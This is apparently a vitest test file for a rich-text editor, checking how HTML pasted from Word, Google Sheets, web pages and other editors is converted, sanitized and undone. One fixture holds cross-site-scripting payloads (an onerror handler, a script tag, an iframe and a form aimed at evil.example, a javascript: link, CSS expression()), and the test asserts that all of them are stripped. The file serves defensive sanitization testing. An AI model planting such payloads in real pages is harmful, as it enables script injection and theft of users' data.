// @vitest-environment jsdom
import '#renderer/shared/testing/missing-features.ts';
import { Editor } from '@tiptap/core';
import { afterEach, expect, test } from 'vitest';
import { areAlike } from '../sync/content.ts';
import { showDocument } from '../sync/show-document.ts';
import { undoRedoNoScroll } from '../sync/undo.ts';
import { canvasExtensions } from './extensions.ts';
import { htmlOf, readDocument } from './html.ts';

/**
 * Created by open(), which each test must call first, since the editor is destroyed after every
 * test.
 */
let editor: Editor;
afterEach(() => editor.destroy());

/**
 * The caret is a position in the document: 1 is the inside of a paragraph at its start, because
 * the paragraph's opening takes up position 0.
 */
function open(html: string, caret: number): void {
  editor = new Editor({
    element: document.createElement('div'),
    extensions: [...canvasExtensions, undoRedoNoScroll],
  });
  showDocument(editor, readDocument(editor.schema, html));
  editor.commands.setTextSelection(caret);
}

/**
 * Runs the same plugin hooks as a real paste. The markup is handed over directly, so the event
 * needs no clipboard data.
 */
const paste = (html: string) => editor.view.pasteHTML(html, new Event('paste') as ClipboardEvent);
/**
 * Must match what the table node writes, character by character. The leading space belongs to it,
 * so that a bare table tag is left after the removal.
 */
const tableStyle = ' style="width: 100%; table-layout: fixed; border-collapse: collapse;"';
/**
 * The stored markup of the current document, without what is added to every table and link, which
 * keeps the expected strings short.
 */
const held = () =>
  htmlOf(editor.state.doc)
    .replaceAll(tableStyle, '')
    .replaceAll(/ target="_blank" rel="[a-z ]+"/g, '');

/** Shortened from what a word processor copies. */
const fromWord = `<html xmlns:o="urn:schemas-microsoft-com:office:office"><head><style>p.MsoNormal {margin:0cm}</style></head>
<body lang=EN-GB><!--StartFragment-->
<table class=MsoTableGrid border=1 cellspacing=0 style='border-collapse:collapse;mso-border-alt:solid windowtext .5pt'>
 <tr style='mso-yfti-irow:0'>
  <td width=200 valign=top style='border:solid windowtext 1.0pt;background:#D9E2F3;padding:0cm 5.4pt'>
  <p class=MsoNormal><b><span lang=EN-GB>Task<o:p></o:p></span></b></p>
  </td>
  <td><p class=MsoNormal align=right style='text-align:right'>4,200</p></td>
  <td><ul style='margin-top:0cm' type=disc><li class=MsoNormal>first</li><li class=MsoNormal>second</li></ul></td>
 </tr>
</table>
<!--EndFragment--></body></html>`;

/**
 * Here bold is a style of the cell and not of its text, and the column widths are plain numbers:
 * 100 and 300 of 400 become 2500 and 7500 of 10000.
 */
const fromSheets = `<meta charset='utf-8'><google-sheets-html-origin><style type="text/css"><!--td {border: 1px solid #cccccc;}--></style>
<table cellspacing="0" border="1" style="table-layout:fixed;width:0px;border:none" data-sheets-root="1">
<colgroup><col width="100"/><col width="300"/></colgroup><tbody>
<tr style="height:21px;"><td style="overflow:hidden;padding:2px 3px;vertical-align:bottom;font-weight:bold;background-color:#ffff00;">Item</td>
<td style="text-align:right;">4,200</td></tr></tbody></table></google-sheets-html-origin>`;

/**
 * Has what a cell or table of a canvas can't hold: a caption, a heading and a table within cells.
 * Their text must survive as paragraphs.
 */
const fromWebPage = `<div class="wrap"><table><caption>Prices</caption><thead><tr><th rowspan="2" onclick="steal()">Model</th><th>May</th></tr>
<tr><th><h4>net</h4></th></tr></thead><tbody><tr><td><a href="https://a.example/x">P1</a></td><td><table><tr><td>9</td></tr></table></td></tr></tbody></table></div>`;

/**
 * Whatever would load or run something contains one of the words that the test looks for in the
 * result, so a leftover is noticed wherever it ends up.
 */
const hostile = `<table><tr><td colspan="99999" rowspan="1000000000" style="background-color: url(https://evil.example/x); width: expression(steal())">
<img src="x" onerror="steal()"><script>steal()</script><iframe src="https://evil.example"></iframe><a href="javascript:steal()">go</a></td></tr></table>
<svg onload="steal()"></svg><form action="https://evil.example"><input name="password"></form>`;

// The expected markup only has to be contained in the result.
test.each([
  [
    'a document',
    fromWord,
    '<table><tbody><tr><td style="background-color: #d9e2f3; border: solid windowtext 1.0pt"><p><strong>Task</strong></p></td>' +
      '<td style="text-align: right"><p>4,200</p></td>' +
      '<td><p>first</p><p>second</p></td></tr></tbody></table>',
  ],
  [
    'a spreadsheet',
    fromSheets,
    '<table data-canvas-col-widths="2500,7500"><colgroup><col style="width: 25%"><col style="width: 75%"></colgroup><tbody>' +
      '<tr><td style="background-color: #ffff00"><p><strong>Item</strong></p></td><td style="text-align: right"><p>4,200</p></td></tr></tbody></table>',
  ],
  [
    'a web page',
    fromWebPage,
    '<p>Prices</p><table><tbody><tr><th rowspan="2"><p>Model</p></th><th><p>May</p></th></tr><tr><th><p>net</p></th></tr>' +
      '<tr><td><p><a href="https://a.example/x">P1</a></p></td><td><p>9</p></td></tr></tbody></table>',
  ],
  ['an attacker', hostile, 'go'],
])('a table from %s', (_case, html, expected) => {
  open('<p></p>', 1);
  paste(html);
  expect(held()).toContain(expected);
  // Holds for all rows, so none of the harmless texts may contain these words either. The number
  // is the colspan from above, which is limited to 1000 columns.
  expect(held()).not.toMatch(/steal|evil|iframe|form|99999/);
  // It must be the same after saving and loading. Otherwise somebody else would seem to have changed it.
  expect(areAlike(readDocument(editor.schema, htmlOf(editor.state.doc)), editor.state.doc)).toBe(true);
  // One undo must take back the paste together with the moved caret and all that plugins appended
  // to it.
  editor.commands.undo();
  expect(held()).toBe('<p></p>');
});

/** Shortened from what a word processor copies. */
const itemFromWord = (place: string, sign: string, text: string) =>
  `<p class=MsoListParagraphCxSpMiddle style='margin-left:36.0pt;text-indent:-18.0pt;mso-list:${place} lfo1'><![if !supportLists]><span
style='font-family:Symbol'><span style='mso-list:Ignore'>${sign}<span style='font:7.0pt "Times New Roman"'>&nbsp;&nbsp; </span></span></span><![endif]><span
lang=EN-GB>${text}<o:p></o:p></span></p>`;

// The level in the style decides how deep an item is nested. The sign decides the kind of list,
// and "3." also its first number. The paragraph between "4." and "5." ends the list, so the last
// item needs a list of its own that starts at 5.
test('lists from a word processor stay lists', () => {
  open('<p></p>', 1);
  paste(
    [
      '<p class=MsoNormal>Before</p>',
      itemFromWord('l0 level1', '·', 'one'),
      itemFromWord('l0 level2', 'o', 'below'),
      itemFromWord('l0 level1', '·', 'two'),
      itemFromWord('l1 level1', '3.', 'third'),
      itemFromWord('l1 level1', '4.', 'fourth'),
      '<p class=MsoNormal>After</p>',
      itemFromWord('l1 level1', '5.', 'fifth'),
    ].join('\n'),
  );
  expect(held()).toBe(
    '<p>Before</p><ul><li><p>one</p><ul><li><p>below</p></li></ul></li><li><p>two</p></li></ul>' +
      '<ol start="3"><li><p>third</p></li><li><p>fourth</p></li></ol><p>After</p><ol start="5"><li><p>fifth</p></li></ol>',
  );
});

// In the first text, the line break between two blocks becomes an empty paragraph, the one at the
// very end disappears, and the inner list moves into the item before it. In the second, the outer
// list around the nested one has no item, so the nested list moves to the last item of the list
// before.
test.each([
  [
    'a document in the browser',
    '<b style="font-weight:normal;" id="docs-internal-guid-1"><p><span>one</span></p><br><ul><li><p>two</p></li>' +
      '<ul><li><p>below</p></li></ul><li><p>three</p></li></ul></b><br class="Apple-interchange-newline">',
    '<p>one</p><p></p><ul><li><p>two</p><ul><li><p>below</p></li></ul></li><li><p>three</p></li></ul>',
  ],
  [
    'another word processor',
    '<style>h1 { font-weight: bold }</style><h1>Plan</h1>\n<p><br/>\n\n</p>\n<ol>\n<li><p>one</p>\n</ol>\n' +
      '<ol>\n<ol type="a">\n<li><p>below</p>\n</ol>\n</ol><p>two<br>lines<br>\n</p>',
    '<h1>Plan</h1><p></p><ol><li><p>one</p><ol type="a"><li><p>below</p></li></ol></li></ol><p>two<br>lines</p>',
  ],
])('blank lines, headings and nested lists stay the same in a text from %s', (_case, html, expected) => {
  open('<p></p>', 1);
  paste(html);
  expect(held()).toBe(expected);
});

test('pasted cells replace existing ones, and the table grows if there are too few', () => {
  // Position 9 is the start of "b": the table, row, cell and paragraph open at 0 to 3, "a" is at
  // 4, its paragraph and cell close at 5 and 6, and the next two open at 7 and 8.
  open('<table data-canvas-col-widths="1,3"><tr><td>a</td><td>b</td></tr></table>', 9);
  const { doc } = editor.state;
  paste('<table><tr><td>1</td><td>2</td></tr><tr><td>3</td><td>4</td></tr></table>');
  // The four cells start at "b", so "1" replaces it, and the table gets a third column and a
  // second row. The new cell below "a" is empty and adds no text.
  expect(editor.state.doc.textContent).toBe('a1234');
  // Whoever goes on typing adds to the last cell.
  const { empty, $head } = editor.state.selection;
  expect([empty, $head.parent.textContent, $head.parentOffset]).toEqual([true, '4', 1]);
  // Two widths no longer fit three columns, so they are removed.
  expect(editor.state.doc.firstChild?.attrs.canvasColWidths).toBe(null);
  editor.commands.undo();
  // Attributes are compared as well, so the widths must be back, too.
  expect(editor.state.doc.eq(doc)).toBe(true);
});

test('code keeps its line breaks within other text', () => {
  // Position 2 lies between the two letters.
  open('<p>xy</p>', 2);
  paste('<pre><code>a\nb</code></pre>');
  // The first line joins the text before the caret and the last line the text after it. The line
  // break between them must be a node, since a newline character would be shown as a space.
  expect(held()).toBe('<p>xa<br>by</p>');
  editor.commands.undo();
  expect(held()).toBe('<p>xy</p>');
});

test('a table that is copied within a canvas stays the same', () => {
  const table = '<table><tr><td style="background-color: #ffff00">a</td><td>b</td></tr></table>';
  open(`${table}<p></p>`, 4);
  // The stored form leaves out empty paragraphs at the end, so this is the table alone.
  const before = held();
  // This uses the clipboard serializer, so the markup has the inline styles meant for other
  // programs. Pasting must remove them again, but keep the cell's own background.
  const { dom } = editor.view.serializeForClipboard(
    editor.state.doc.slice(0, editor.state.doc.firstChild?.nodeSize),
  );
  // The end of the document lies behind the last paragraph, and one position before it is inside.
  editor.commands.setTextSelection(editor.state.doc.content.size - 1);
  paste(dom.innerHTML);
  expect(held()).toBe(`${before}${before}`);
});
